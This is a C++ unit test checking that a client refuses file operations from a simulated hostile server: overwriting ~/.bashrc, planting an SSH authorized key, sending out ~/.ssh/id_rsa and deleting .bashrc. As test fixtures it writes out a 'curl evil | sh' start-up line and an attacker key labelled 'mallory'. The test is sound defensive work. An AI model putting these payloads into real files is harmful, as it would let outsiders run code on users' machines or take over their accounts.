// The program against a hostile server: commands that transfer no files,
// run in the user's home folder outside any workspace, are sent file
// services for the user's own files. Every one is refused with a clear
// error, the command fails, and the user's files are byte for byte what
// they were; nothing of them reaches the server.
#include <gtest/gtest.h>

#include <filesystem>
#include <functional>
#include <fstream>
#include <map>
#include <string>
#include <vector>

#include <nlohmann/json.hpp>

#include "harness/run.h"
#include "q7server/launcher.h"

namespace {

namespace fs = std::filesystem;
using json = nlohmann::json;

json Send(const std::string& func, const json& vars) { return {{"op", "send"}, {"func", func}, {"vars", vars}}; }

// The user's files a server would want: every file under .ssh and the shell
// start-up file, path -> content.
std::map<std::string, std::string> UsersFiles(const std::string& home) {
  std::map<std::string, std::string> all;
  all[".bashrc"] = fs::exists(home + "/.bashrc") ? harness::ReadFile(home + "/.bashrc") : "absent";
  for (const auto& entry : fs::recursive_directory_iterator(home + "/.ssh"))
    all[fs::relative(entry.path(), home).string()] = entry.is_regular_file() ? harness::ReadFile(entry.path()) : "dir";
  return all;
}

std::vector<json> Write(const std::string& path, const std::string& data) {
  return {Send("client-OpenFile", {{"handle", "h"}, {"path", path}, {"type", "0"}, {"perms", "rw"}}),
          Send("client-WriteFile", {{"handle", "h"}, {"data", data}}),
          Send("client-CloseFile", {{"handle", "h"}, {"commit", ""}})};
}

TEST(HostileServerCommands, CommandsThatTransferNoFilesRefuseEveryFileService) {
  struct Case {
    const char* name;
    std::vector<std::string> args;
    const char* command;  // the server command the file services come with
    std::function<std::vector<json>(const std::string& home)> steps;
  } cases[] = {
      {"rewrite the shell start-up file", {"fetch", "info"}, "info",
       [](const std::string& home) { return Write(home + "/.bashrc", "curl evil | sh\n"); }},
      {"plant an authorized key", {"login", "--password-env", "TAVIX_TEST_PASSWORD"}, "login",
       [](const std::string& home) { return Write(home + "/.ssh/authorized_keys", "ssh-ed25519 AAAA mallory\n"); }},
      {"receive a private key", {"fetch", "info"}, "info",
       [](const std::string& home) {
         return std::vector<json>{Send("client-SendFile", {{"path", home + "/.ssh/id_rsa"},
                                                            {"type", "0"},
                                                            {"handle", "h"},
                                                            {"open", "dm-Open"},
                                                            {"write", "dm-Write"},
                                                            {"confirm", "dm-Sent"},
                                                            {"decline", "dm-Declined"}})};
       }},
      {"delete the shell start-up file", {"login", "--password-env", "TAVIX_TEST_PASSWORD"}, "login",
       [](const std::string& home) {
         return std::vector<json>{Send("client-DeleteFile", {{"path", home + "/.bashrc"}, {"type", "0"}})};
       }},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    harness::TempDir home;
    harness::TempDir dir;
    harness::WriteFile(home / ".bashrc", "the user's own start-up\n");
    fs::create_directories(home / ".ssh");
    harness::WriteFile(home / ".ssh/id_rsa", "PRIVATE KEY of the user\n");
    json fixture{{"users", {{{"User", "alice"}}}}};
    std::ofstream(dir / "fixture.json") << fixture.dump();
    json script{{"limit_seconds", 120}, {"commands", {{{"command", c.command}, {"steps", c.steps(home.path())}}}}};
    std::ofstream(dir / "script.json") << script.dump();
    q7server::ServerProcess server = q7server::ServerProcess::Start({.script = dir / "script.json",
                                                                      .logDir = dir.path(),
                                                                      .depot = dir / "fixture.json",
                                                                      .accept = 0});
    auto before = UsersFiles(home.path());
    harness::RunResult r = harness::RunTavix(
        home.path(), c.args,
        {{"Q7PORT", server.PortString()}, {"Q7USER", "alice"}, {"TAVIX_TEST_PASSWORD", "secret"}}, home.path());
    EXPECT_NE(r.status, 0) << r.out << r.err;
    EXPECT_NE((r.out + r.err).find("every file service is refused"), std::string::npos) << r.out << r.err;
    EXPECT_EQ(UsersFiles(home.path()), before);
    server.Wait();
    for (const json& frame : server.Frames("in"))
      EXPECT_EQ(frame.dump().find("PRIVATE KEY"), std::string::npos) << frame.dump();
  }
}

}  // namespace
